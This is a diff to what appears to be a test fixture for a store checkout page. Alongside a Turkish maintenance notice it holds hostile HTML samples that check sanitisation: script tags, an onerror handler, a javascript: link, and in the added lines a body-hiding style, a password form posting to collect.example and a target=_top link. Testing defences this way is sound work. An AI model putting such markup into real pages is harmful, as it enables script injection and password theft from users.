@@ -210,7 +210,12 @@ export function registerCheckout({ app, state }: StoreArea): void {
       content:
         '<h2>Sipariş alımı geçici olarak kapalıdır</h2><p>Bakım çalışması nedeniyle şu an sipariş alamıyoruz. Lütfen daha sonra tekrar deneyiniz.</p>' +
         '<script>window.__checkoutScriptRan = true;</script><img src="x" onerror="window.__checkoutScriptRan = true">' +
-        '<a href="javascript:window.__checkoutScriptRan=true">Bilgi</a>',
+        '<a href="javascript:window.__checkoutScriptRan=true">Bilgi</a>' +
+        // What a careless (or hostile) store page may carry: a form that posts elsewhere, a style
+        // for the whole app and links that would open in place of it.
+        '<style>body{display:none !important}</style>' +
+        '<form action="https://collect.example/" method="post"><label>Şifreniz <input type="password" name="p"></label><button type="submit">Gönder</button></form>' +
+        '<p><a href="https://lomira.example/duyuru" target="_top">Duyuruyu okuyun</a></p>',
     }),
   );
 
